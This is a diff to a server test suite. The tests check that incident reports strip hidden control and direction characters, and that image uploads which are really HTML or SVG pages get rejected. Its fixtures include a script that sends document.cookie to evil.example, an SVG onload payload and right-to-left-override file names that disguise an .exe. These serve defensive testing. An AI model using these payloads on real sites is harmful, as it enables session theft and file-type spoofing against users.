@@ -7,6 +7,7 @@ import { connect } from 'node:net';
 import { DEFAULT_LIMITS } from '../context';
 import { CODE_REFUSED } from '../otp';
 import { PHONES, startTestServer, testClock, type TestServer } from '../testkit';
+import { PIXEL_PNG, isoImage, jpeg, lossyWebp, webp } from '../testImages';
 import { sha256Hex } from '../tokens';
 import { SECURITY_HEADERS } from '../webGuards';
 
@@ -505,6 +506,74 @@ describe('answers a browser or a proxy could keep, frame or sniff', () => {
   });
 });
 
+describe('text that hides what it is', () => {
+  let server: TestServer;
+  let amina: string;
+
+  beforeAll(async () => {
+    server = await startTestServer();
+    amina = await server.signIn(PHONES.amina);
+  });
+  afterAll(() => server.close());
+
+  const report = (body: Record<string, unknown>) =>
+    server.call('POST', '/incidents', { token: amina, body: { category: 'fire', lat: -1.28, lng: 36.82, ...body } });
+
+  it.each([
+    [
+      'a NUL and an escape sequence in the title',
+      { title: 'Fire\u0000 at the\u001b[2J gate' },
+      'title',
+      'Fire at the[2J gate',
+    ],
+    [
+      'a right-to-left override in the title',
+      { title: 'Smoke from \u202etxt.exe\u202c' },
+      'title',
+      'Smoke from txt.exe',
+    ],
+    [
+      'direction isolates and marks in the title',
+      { title: '\u2066Flood\u2069 on \u200fthe road\u061c' },
+      'title',
+      'Flood on the road',
+    ],
+    ['a line break in the title', { title: 'Two\r\nlines' }, 'title', 'Two lines'],
+    ['C1 controls and DEL in the title', { title: 'Gas\u0085 leak\u007f\u009b' }, 'title', 'Gas leak'],
+    [
+      'controls in the description, whose line breaks stay',
+      { description: 'First line\r\nSecond\u2028third\u0007\n\u202eend' },
+      'description',
+      'First line\nSecond\nthird\nend',
+    ],
+  ])('removes %s on the way in', async (_label, body, field, stored) => {
+    const sent = await report(body);
+    expect(sent.status).toBe(201);
+    expect(sent.body[field]).toBe(stored);
+    const read = await server.call('GET', `/incidents/${sent.body.id}`, { token: amina });
+    expect(read.body[field]).toBe(stored);
+  });
+
+  it('measures a title after the hidden characters are gone', async () => {
+    const res = await report({ title: '\u202e\u202e\u202e\u0000\u0000' });
+    expect([res.status, res.body.error.code]).toEqual([400, 'validation_error']);
+  });
+
+  it.each([
+    ['a right-to-left override', 'scene\u202egpj.exe', 'scenegpj.exe'],
+    ['a NUL, an escape and a tab', 'a\u0000b\u001b\tc.png', 'ab c.png'],
+    ['direction isolates', '\u2067photo\u2069.png', 'photo.png'],
+  ])('removes %s from an evidence file name', async (_label, name, stored) => {
+    const incident = (await report({})).body.id;
+    const fd = new FormData();
+    fd.append('file', new Blob([PIXEL_PNG], { type: 'image/png' }), name);
+    const res = await server.call('POST', `/incidents/${incident}/evidence`, { token: amina, raw: fd });
+    expect([res.status, res.body.fileName]).toEqual([201, stored]);
+    const listed = await server.call('GET', `/incidents/${incident}/evidence`, { token: amina });
+    expect(listed.body.map((e: { fileName: string }) => e.fileName)).toEqual([stored]);
+  });
+});
+
 const ascii = (text: string) => [...text].map((c) => c.charCodeAt(0));
 /** A file of `size` bytes that opens with `head`. */
 function file(head: number[], size = 64): Uint8Array<ArrayBuffer> {
@@ -513,6 +582,7 @@ function file(head: number[], size = 64): Uint8Array<ArrayBuffer> {
   for (let i = head.length; i < out.length; i++) out[i] = (i * 13) % 256;
   return out;
 }
+const PNG_SIGNATURE = [0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a];
 const box = (brand: string) => [0, 0, 0, 0x18, ...ascii('ftyp'), ...ascii(brand), 0, 0, 0, 0];
 
 describe('evidence that is no photo', () => {
@@ -559,14 +629,34 @@ describe('evidence that is no photo', () => {
     expect((await evidence()).map((e: { id: string }) => e.id)).not.toContain(res.body.id);
   });
 
+  // A photo's first bytes over something else: the first bytes alone would pass these.
+  const page = ascii('<!doctype html><html><body><script>fetch("//evil.example/"+document.cookie)</script>');
+  const svg = ascii('<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"><rect/></svg>');
   it.each([
-    ['a JPEG', [0xff, 0xd8, 0xff, 0xdb], 'image/jpeg'],
-    ['a PNG', [0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a], 'image/png'],
-    ['a WebP', [...ascii('RIFF'), 0x24, 0, 0, 0, ...ascii('WEBPVP8 ')], 'image/webp'],
-    ['a HEIC photo', box('heic'), 'image/heic'],
-    ['a HEIF image', box('mif1'), 'image/heif'],
-  ])('takes %s under the type its content shows, whatever the sender claimed', async (_label, head, shown) => {
-    const res = await upload(file(head), 'photo', 'text/html');
+    ['JPEG bytes over a web page', [0xff, 0xd8, 0xff, 0xe0, ...page], 'image/jpeg'],
+    ['JPEG bytes over an SVG', [0xff, 0xd8, 0xff, 0xdb, ...svg], 'image/jpeg'],
+    ['a PNG signature over a web page', [...PNG_SIGNATURE, ...page], 'image/png'],
+    ['a PNG signature over an SVG', [...PNG_SIGNATURE, ...svg], 'image/png'],
+    ['a WebP header over a web page', [...ascii('RIFF'), 0x24, 0, 0, 0, ...ascii('WEBPVP8 '), ...page], 'image/webp'],
+    ['a HEIC box over an SVG', [...box('heic'), ...svg], 'image/heic'],
+    ['a JPEG whose frame says it has no size', [...jpeg(64, 7, 0, 0)], 'image/jpeg'],
+  ])('refuses %s with 415 and keeps nothing', async (label, bytes, type) => {
+    const before = readdirSync(server.evidenceDir).length;
+    const res = await upload(file(bytes, bytes.length), `${label}.jpg`, type);
+    expect([res.status, res.body.error?.code]).toEqual([415, 'unsupported_media_type']);
+    expect(readdirSync(server.evidenceDir)).toHaveLength(before);
+    expect((await evidence()).map((e: { fileName: string }) => e.fileName)).not.toContain(`${label}.jpg`);
+  });
+
+  it.each([
+    ['a JPEG', jpeg(), 'image/jpeg'],
+    ['a PNG', PIXEL_PNG, 'image/png'],
+    ['an extended WebP', webp(), 'image/webp'],
+    ['a lossy WebP', lossyWebp(), 'image/webp'],
+    ['a HEIC photo', isoImage('heic'), 'image/heic'],
+    ['a HEIF image', isoImage('mif1'), 'image/heif'],
+  ])('takes %s under the type its content shows, whatever the sender claimed', async (_label, data, shown) => {
+    const res = await upload(new Uint8Array(data), 'photo', 'text/html');
     expect(res.status).toBe(201);
     expect(res.body.mimeType).toBe(shown);
   });
@@ -628,7 +718,7 @@ describe('a responder whose job has ended', () => {
     const id = await jobAfter([...steps]);
     for (const res of await Promise.all(reads(id))) expect(res.status).toBe(status);
     const fd = new FormData();
-    fd.append('file', new Blob([file([0xff, 0xd8, 0xff, 0xe0])], { type: 'image/jpeg' }), 'scene.jpg');
+    fd.append('file', new Blob([jpeg()], { type: 'image/jpeg' }), 'scene.jpg');
     const upload = await server.call('POST', `/incidents/${id}/evidence`, { token: brian, raw: fd });
     expect(upload.status).toBe(status === 200 ? 201 : 404);
     // The reporter keeps her own incident whatever became of the job.
